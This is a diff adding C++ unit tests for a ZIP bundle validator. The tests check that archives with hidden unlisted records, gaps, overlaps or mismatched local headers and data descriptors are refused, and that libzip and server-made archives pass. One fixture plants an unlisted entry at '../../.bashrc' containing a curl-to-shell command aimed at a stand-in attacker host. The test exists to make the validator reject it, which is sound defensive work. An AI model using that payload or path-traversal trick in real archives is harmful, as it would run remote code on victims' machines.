@@ -1,7 +1,14 @@
 #include "sync/bundle/bundle_validation.h"
 
 #include <gtest/gtest.h>
+#include <zip.h>
 
+#include <algorithm>
+#include <cstring>
+
+#include "sync/bundle/content_only_bundle.h"
+#include "sync/bundle/zip_memory_writer.h"
+#include "sync/bundle/zip_raw_directory.h"
 #include "sync/bundle_fixture.h"
 
 namespace feruna {
@@ -35,11 +42,15 @@ std::vector<FixtureEntry> full_bundle(bool study_history) {
   return entries;
 }
 
-TEST(ValidateBundle, ExtractsMetadataFromBundlesOfBothProducers) {
-  for (Producer producer : {Producer::Python, Producer::InfoZip}) {
+TEST(ValidateBundle, ExtractsMetadataFromBundlesOfEveryProducer) {
+  for (Producer producer : {Producer::Python, Producer::PythonStream, Producer::InfoZip,
+                            Producer::InfoZipStream, Producer::InfoZipZip64}) {
     auto content = full_bundle(false);
     auto study = full_bundle(true);
-    if (producer == Producer::InfoZip) content[5].name = study[5].name = "Spanish/c.opus";
+    // Info-ZIP stores paths as given to it from the file system, which has no "./" in them.
+    if (producer != Producer::Python && producer != Producer::PythonStream) {
+      content[5].name = study[5].name = "Spanish/c.opus";
+    }
     const auto zips = testing::make_zips({content, study}, producer);
     for (bool study_history : {false, true}) {
       SCOPED_TRACE(std::to_string(static_cast<int>(producer)) + (study_history ? " study" : ""));
@@ -339,6 +350,197 @@ TEST(ValidateBundle, RefusesEntriesThatWouldUnpackAsSomethingElse) {
     EXPECT_EQ(result.error().kind(), Kind::InvalidBundle);
     EXPECT_EQ(result.error().detail(), c.message);
   }
+}
+
+FixtureEntry hidden_record(std::string name = "../../.bashrc") {
+  FixtureEntry entry{std::move(name), "curl attacker.example | sh\n"};
+  entry.unlisted = true;
+  return entry;
+}
+
+template <typename Change>
+FixtureEntry changed(FixtureEntry entry, Change change) {
+  change(entry);
+  return entry;
+}
+
+// A streaming unpacker reads the local records in file order and never the directory, so
+// every byte before the directory must belong to a listed entry whose local header (and data
+// descriptor) says what its directory record says. Each refused archive is otherwise a valid
+// content bundle.
+TEST(ValidateBundle, LocalRecordsAreExactlyTheListedEntries) {
+  const FixtureEntry deck{"Deck.feruna-deck", "q\n---\na"};
+  const FixtureEntry audio{"Deck/a.mp3", std::string(300, 'a')};
+  const FixtureEntry stored{"Deck/b.wav", "RIFF", 1, true};
+  const auto local = [](std::string field, uint64_t value) {
+    return [field, value](FixtureEntry& e) { e.local_fields[field] = value; };
+  };
+  const auto in_descriptor = [](std::string field, uint64_t value) {
+    return [field, value](FixtureEntry& e) { e.descriptor_fields[field] = value; };
+  };
+  const auto zip64 = [](FixtureEntry& e) { e.zip64 = true; };
+  struct Case {
+    std::string label;
+    std::vector<FixtureEntry> entries;
+    Producer producer;
+    std::string message;  // empty: accepted
+  };
+  const Case cases[] = {
+      {"hidden record between entries",
+       {deck, hidden_record(), audio},
+       Producer::Python,
+       "bundle has unlisted data before entry: Deck/a.mp3"},
+      {"hidden record in front",
+       {hidden_record(), deck, audio},
+       Producer::Python,
+       "bundle has unlisted data before entry: Deck.feruna-deck"},
+      {"hidden record after the last entry",
+       {deck, audio, hidden_record()},
+       Producer::Python,
+       "bundle has unlisted data before its directory"},
+      {"hidden records among data descriptors",
+       {deck, hidden_record(), audio, hidden_record("../x")},
+       Producer::PythonStream,
+       "bundle has unlisted data before entry: Deck/a.mp3"},
+      {"self-extractor stub, offsets adjusted",
+       {changed(deck, [](FixtureEntry& e) { e.sfx_stub = std::string("MZ\x90\0stub", 8); }), audio},
+       Producer::InfoZip,
+       "bundle has unlisted data before entry: Deck.feruna-deck"},
+      {"gap",
+       {deck, changed(audio, [](FixtureEntry& e) { e.before = std::string(16, '\0'); }), stored},
+       Producer::Python,
+       "bundle has unlisted data before entry: Deck/a.mp3"},
+      {"data running into the next record",
+       {deck, changed(stored, [](FixtureEntry& e) { e.compressed_size_delta = 4; }), audio},
+       Producer::Python,
+       "bundle entry overlaps the entry before it: Deck/a.mp3"},
+      {"data running into the directory",
+       {deck, changed(stored, [](FixtureEntry& e) { e.compressed_size_delta = 4; })},
+       Producer::Python,
+       "bundle entry overlaps the directory: Deck/b.wav"},
+      {"flags",
+       {deck, changed(audio, local("flags", 0x0800))},
+       Producer::Python,
+       "bundle entry has different flags in its local header: Deck/a.mp3"},
+      {"method",
+       {deck, changed(audio, local("method", 0))},
+       Producer::Python,
+       "bundle entry has a different compression method in its local header: Deck/a.mp3"},
+      {"CRC-32",
+       {deck, changed(stored, local("crc", 0x12345678))},
+       Producer::Python,
+       "bundle entry has a different CRC-32 in its local header: Deck/b.wav"},
+      {"compressed size",
+       {deck, changed(audio, local("compressed_size", 1))},
+       Producer::Python,
+       "bundle entry has a different compressed size in its local header: Deck/a.mp3"},
+      {"uncompressed size",
+       {deck, changed(audio, local("uncompressed_size", 3000))},
+       Producer::Python,
+       "bundle entry has a different uncompressed size in its local header: Deck/a.mp3"},
+      {"ZIP64 uncompressed size",
+       {deck, changed(changed(audio, zip64), local("zip64_uncompressed_size", 3000))},
+       Producer::Python,
+       "bundle entry has a different uncompressed size in its local header: Deck/a.mp3"},
+      {"deferred size that is neither zero nor true",
+       {deck, changed(audio, local("uncompressed_size", 299))},
+       Producer::PythonStream,
+       "bundle entry has a different uncompressed size in its local header: Deck/a.mp3"},
+      {"descriptor CRC-32",
+       {deck, changed(audio, in_descriptor("crc", 7))},
+       Producer::PythonStream,
+       "bundle entry has a different CRC-32 in its data descriptor: Deck/a.mp3"},
+      {"descriptor compressed size",
+       {deck, changed(stored, in_descriptor("compressed_size", 5))},
+       Producer::PythonStream,
+       "bundle entry has a different compressed size in its data descriptor: Deck/b.wav"},
+      {"64-bit descriptor uncompressed size",
+       {deck, changed(changed(audio, zip64), in_descriptor("uncompressed_size", 1ull << 32))},
+       Producer::PythonStream,
+       "bundle entry has a different uncompressed size in its data descriptor: Deck/a.mp3"},
+      {"ZIP64 extra fields",
+       {changed(deck, zip64), audio, changed(stored, zip64)},
+       Producer::Python,
+       ""},
+      {"32- and 64-bit data descriptors",
+       {deck, changed(audio, zip64), stored},
+       Producer::PythonStream,
+       ""},
+      {"Info-ZIP data descriptors", {deck, {"Deck/", ""}, audio}, Producer::InfoZipStream, ""},
+      {"Info-ZIP ZIP64", {deck, {"Deck/", ""}, audio}, Producer::InfoZipZip64, ""},
+  };
+  std::vector<std::pair<Producer, std::vector<FixtureEntry>>> archives;
+  for (const Case& c : cases) archives.emplace_back(c.producer, c.entries);
+  const std::vector<std::string> zips = testing::make_zips_of(archives);
+  for (size_t i = 0; i < zips.size(); ++i) {
+    const Case& c = cases[i];
+    SCOPED_TRACE(c.label);
+    auto result = validate_bundle(bundle_of(zips[i]), SyncLimits{});
+    if (c.message.empty()) {
+      EXPECT_TRUE(result.ok()) << result.error().message();
+      continue;
+    }
+    ASSERT_FALSE(result.ok());
+    EXPECT_EQ(result.error().kind(), Kind::InvalidBundle);
+    EXPECT_EQ(result.error().detail(), c.message);
+  }
+}
+
+// Data whose size libzip learns only by reading it; libzip then gives the local header a
+// ZIP64 extra field, in case the data turns out large.
+struct UnsizedData {
+  std::string data;
+  size_t at = 0;
+};
+
+zip_int64_t read_unsized(void* state, void* out, zip_uint64_t length, zip_source_cmd_t command) {
+  auto* source = static_cast<UnsizedData*>(state);
+  switch (command) {
+    case ZIP_SOURCE_OPEN:
+      source->at = 0;
+      return 0;
+    case ZIP_SOURCE_READ: {
+      const size_t count = std::min<size_t>(length, source->data.size() - source->at);
+      std::memcpy(out, source->data.data() + source->at, count);
+      source->at += count;
+      return static_cast<zip_int64_t>(count);
+    }
+    case ZIP_SOURCE_STAT:
+      zip_stat_init(static_cast<zip_stat_t*>(out));
+      return sizeof(zip_stat_t);
+    case ZIP_SOURCE_FREE:
+      delete source;
+      return 0;
+    case ZIP_SOURCE_SUPPORTS:
+      return zip_source_make_command_bitmap(ZIP_SOURCE_OPEN, ZIP_SOURCE_READ, ZIP_SOURCE_CLOSE,
+                                            ZIP_SOURCE_STAT, ZIP_SOURCE_ERROR, ZIP_SOURCE_FREE, -1);
+    default:
+      return 0;
+  }
+}
+
+TEST(ValidateBundle, ArchivesOfLibzipAndOfTheServerItselfAreAccepted) {
+  auto writer = ZipMemoryWriter::create(1 << 16).value();
+  ASSERT_TRUE(writer.add_bytes("Deck.feruna-deck", kDeck).ok());
+  ASSERT_TRUE(writer.add_directory("Deck/").ok());
+  zip_source_t* unsized =
+      zip_source_function_create(read_unsized, new UnsizedData{std::string(500, 'u')}, nullptr);
+  ASSERT_NE(unsized, nullptr);
+  ASSERT_TRUE(writer.add_file("Deck/unsized.mp3", unsized).ok());
+  ASSERT_TRUE(writer.add_bytes("Deck/a.mp3", "ID3").ok());
+  const std::string libzip = writer.finish().value();
+  const auto directory = zip_central_directory(libzip);
+  ASSERT_TRUE(directory && directory->entries.size() == 4);
+  EXPECT_TRUE(zip_local_header(libzip, directory->entries[2].local_header_offset)->zip64);
+  auto from_libzip = validate_bundle(bundle_of(libzip), SyncLimits{});
+  ASSERT_TRUE(from_libzip.ok()) << from_libzip.error().message();
+  EXPECT_EQ(from_libzip->audio_file_count(), 2u);
+
+  const auto derived =
+      derive_content_only_bundle(bundle_of(make_zip(full_bundle(true)), true)).value();
+  auto from_server = validate_bundle(derived, SyncLimits{});
+  ASSERT_TRUE(from_server.ok()) << from_server.error().message();
+  EXPECT_EQ(from_server->audio_file_count(), 4u);
 }
 
 TEST(ValidateBundle, DamagedArchivesAreInvalidBundles) {
